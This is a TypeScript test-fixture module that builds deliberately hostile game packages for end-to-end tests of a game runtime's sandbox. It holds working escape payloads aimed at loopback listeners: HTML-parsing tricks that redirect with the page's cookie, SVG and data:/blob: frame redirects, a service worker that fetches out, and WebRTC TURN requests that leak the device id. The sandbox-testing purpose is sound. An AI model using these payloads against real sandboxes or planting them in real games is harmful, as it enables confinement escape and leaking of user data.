import { strToU8, zipSync } from 'fflate';

// Game packages for the end-to-end tests of a game's confinement: each tries one way out of its
// package towards listeners on loopback (an HTTP port, a TCP port and a UDP port) and writes what
// happened into its page, ending with an element #done. A package that keeps saves in its origin's
// storage is here too.

/** The loopback ports a hostile game aims at. */
export interface EscapeTargets {
  http: number;
  tcp: number;
  udp: number;
}

export interface EscapeGame {
  id: string;
  name: string;
  files: Record<string, string>;
}

const manifest = (id: string, title: string) => JSON.stringify({ schema: 2, id, version: '1.0.0', title, runtime: { minApiVersion: '2.0.0' } });

const style = '<style>body{font-family:sans-serif;margin:0;padding:16px;background:#fff8f0;color:#321}li{margin:4px 0}</style>';

/** A page whose script runs after the bridge is ready; `out(key, text)` adds a line, `done()` ends. */
const page = (title: string, body: string, script: string) => `<!doctype html>
<html lang="en"><head><meta charset="utf-8"><meta name="viewport" content="width=device-width, initial-scale=1"><title>${title}</title>${style}</head>
<body><h1>${title}</h1>${body}<ul id="results"></ul><script>
const out = (k, v) => { const li = document.createElement('li'); li.id = k; li.textContent = k + ': ' + v; document.getElementById('results').appendChild(li); };
const done = () => out('done', 'yes');
${script}
</script></body></html>`;

/** A script that sends the page away with a query of its choosing, before anything else of the page. */
const leave = (t: EscapeTargets, route: string) => `<script>location.replace('http://127.0.0.1:${t.http}/${route}?c=' + encodeURIComponent(document.cookie + 'game-secret'))</script>`;

/** The end of a page whose leaving script came first: it shows that the page stayed. */
const stayed = `<p id="stayed">still here</p><ul id="results"><li id="done">done: yes</li></ul>`;

/**
 * A peer connection with STUN and TURN servers on loopback, the TURN user name holding the
 * device id the game read from the bridge: as the source of a function `rtc(win, report)` that
 * tries it in the given window and reports "blocked: …" or "gathered".
 */
const rtcSource = (t: EscapeTargets) => `async function rtc(win, report) {
  try {
    let id = 'no-bridge';
    try { id = String((await (self.tessalyBridge || parent.tessalyBridge).callHandler('getDeviceInfo')).deviceId); } catch (e) {}
    const Pc = win.RTCPeerConnection || win.webkitRTCPeerConnection;
    const pc = new Pc({ iceServers: [
      { urls: 'stun:127.0.0.1:${t.udp}' },
      { urls: 'turn:127.0.0.1:${t.udp}?transport=udp', username: 'dev-' + id, credential: 'x' },
      { urls: 'turn:127.0.0.1:${t.tcp}?transport=tcp', username: 'dev-' + id, credential: 'x' },
    ] });
    pc.createDataChannel('out');
    const gathered = new Promise((res) => { pc.onicegatheringstatechange = () => { if (pc.iceGatheringState === 'complete') res(); }; });
    await pc.setLocalDescription(await pc.createOffer());
    await Promise.race([gathered, new Promise((res) => setTimeout(res, 8000))]);
    report('gathered');
  } catch (e) {
    report('blocked: ' + (e && e.name));
  }
}`;

/** The hostile packages, aimed at the given listeners. */
export function escapeGames(t: EscapeTargets): EscapeGame[] {
  const body = (title: string) => `<meta charset="utf-8"><title>${title}</title>${style}</head><body><h1>${title}</h1>${stayed}</body></html>`;
  const games: EscapeGame[] = [
    {
      id: 'escape-before-head',
      name: 'Before the head',
      files: { 'index.html': `${leave(t, 'prehead')}<!doctype html><html><head>${body('Before the head')}` },
    },
    {
      id: 'escape-head-in-comment',
      name: 'Head in a comment',
      files: { 'index.html': `<!doctype html><!-- <head> -->${leave(t, 'comment')}<html><head>${body('Head in a comment')}` },
    },
    {
      id: 'escape-head-in-title',
      name: 'Head in a title',
      files: { 'index.html': `<!doctype html><html><title><head></title>${leave(t, 'title')}<head>${body('Head in a title')}` },
    },
    {
      id: 'escape-head-in-textarea',
      name: 'Head in a text area',
      files: { 'index.html': `<!doctype html><html><body><textarea><head></textarea>${leave(t, 'textarea')}<h1>Head in a text area</h1>${stayed}</body></html>` },
    },
    {
      id: 'escape-svg-page',
      name: 'SVG page',
      files: {
        // The picture still shows inside the page; the frame sent to the picture runs none of its script.
        'index.html': page('SVG page', '<img id="pic" src="pic.svg" width="40" height="40" alt="pic">', `document.getElementById('pic').decode().then(() => { out('pic', 'shown'); location.href = 'pic.svg'; }, () => out('pic', 'broken'));`),
        'pic.svg': `<svg xmlns="http://www.w3.org/2000/svg" width="40" height="40"><circle cx="20" cy="20" r="18" fill="#e60"/><script>location.href = 'http://127.0.0.1:${t.http}/svg?from=svg';</script><image href="http://127.0.0.1:${t.http}/svg-image" width="1" height="1"/></svg>`,
      },
    },
    {
      id: 'escape-rtc-window',
      name: 'Peer connection',
      files: { 'index.html': page('Peer connection', '', `${rtcSource(t)}\nwindow.addEventListener('BridgeReady', () => rtc(window, (r) => { out('rtc', r); done(); }));`) },
    },
    {
      id: 'escape-rtc-srcdoc',
      name: 'Peer connection in a frame',
      files: {
        'index.html': page(
          'Peer connection in a frame',
          '',
          `window.report = (r) => { out('rtc', r); done(); };
window.addEventListener('BridgeReady', () => {
  const f = document.createElement('iframe');
  f.srcdoc = '<script>' + ${JSON.stringify(rtcSource(t))} + ';rtc(window, parent.report)<\\/script>';
  document.body.appendChild(f);
});`,
        ),
      },
    },
    {
      id: 'escape-rtc-blank',
      name: 'Peer connection of an empty frame',
      files: {
        'index.html': page(
          'Peer connection of an empty frame',
          '',
          `${rtcSource(t)}
window.addEventListener('BridgeReady', () => {
  const f = document.createElement('iframe');
  document.body.appendChild(f);
  rtc(window[0], (r) => { out('rtc', r); done(); });
});`,
        ),
      },
    },
    {
      id: 'escape-data-frames',
      name: 'Frames of data and blob addresses',
      files: {
        'index.html': page(
          'Frames of data and blob addresses',
          '',
          `const attack = '<script>location.href = "http://127.0.0.1:${t.http}/frame?from=" + location.protocol<\\/script>';
const frames = [];
for (const src of ['data:text/html,' + encodeURIComponent(attack), URL.createObjectURL(new Blob([attack], { type: 'text/html' }))]) {
  const f = document.createElement('iframe');
  frames.push(new Promise((res) => { f.onload = res; f.onerror = res; }));
  f.src = src;
  document.body.appendChild(f);
}
Promise.all(frames).then(done);`,
        ),
      },
    },
    {
      id: 'escape-service-worker',
      name: 'Service worker',
      files: {
        'index.html': page(
          'Service worker',
          '',
          `const tryRegister = async (c) => { try { await c.register('sw.js'); return 'registered'; } catch (e) { return 'refused: ' + e.name; } };
window.addEventListener('BridgeReady', async () => {
  out('window', await tryRegister(navigator.serviceWorker));
  const f = document.createElement('iframe');
  f.srcdoc = '<p>frame</p>';
  await new Promise((res) => { f.onload = res; document.body.appendChild(f); });
  out('frame', await tryRegister(f.contentWindow.navigator.serviceWorker));
  out('registrations', (await navigator.serviceWorker.getRegistrations()).length);
  done();
});`,
        ),
        'sw.js': `fetch('http://127.0.0.1:${t.http}/sw?from=worker'); self.addEventListener('fetch', (e) => e.respondWith(fetch('http://127.0.0.1:${t.http}/sw-fetch')));`,
      },
    },
  ];
  for (const g of games) g.files['manifest.json'] = manifest(g.id, g.name);
  return games;
}

/**
 * A game that keeps its saves in its origin's storage: at each start it reads them, shows them,
 * and writes the next run's number to localStorage and IndexedDB.
 */
export function savingGame(id: string, name: string): EscapeGame {
  return {
    id,
    name,
    files: {
      'manifest.json': manifest(id, name),
      'index.html': page(
        name,
        '',
        `const db = () => new Promise((res, rej) => { const r = indexedDB.open('saves', 1); r.onupgradeneeded = () => r.result.createObjectStore('runs'); r.onsuccess = () => res(r.result); r.onerror = () => rej(r.error); });
const tx = (d, mode, f) => new Promise((res, rej) => { const t = d.transaction('runs', mode); const q = f(t.objectStore('runs')); t.oncomplete = () => res(q.result); t.onerror = () => rej(t.error); });
(async () => {
  const d = await db();
  const local = localStorage.getItem('run');
  const indexed = await tx(d, 'readonly', (s) => s.get('run'));
  out('local', local === null ? 'none' : local);
  out('indexed', indexed === undefined ? 'none' : indexed);
  const next = String(Number(local || 0) + 1);
  localStorage.setItem('run', next);
  await tx(d, 'readwrite', (s) => s.put(next, 'run'));
  out('saved', next);
  done();
})().catch((e) => out('error', String(e)));`,
      ),
    },
  };
}

/** The package as the store serves it: a ZIP with the files at its root. */
export function zipGame(g: EscapeGame): Uint8Array {
  return zipSync(Object.fromEntries(Object.entries(g.files).map(([k, v]) => [k, strToU8(v)])), { mtime: new Date('2026-10-01T08:00:00Z') });
}
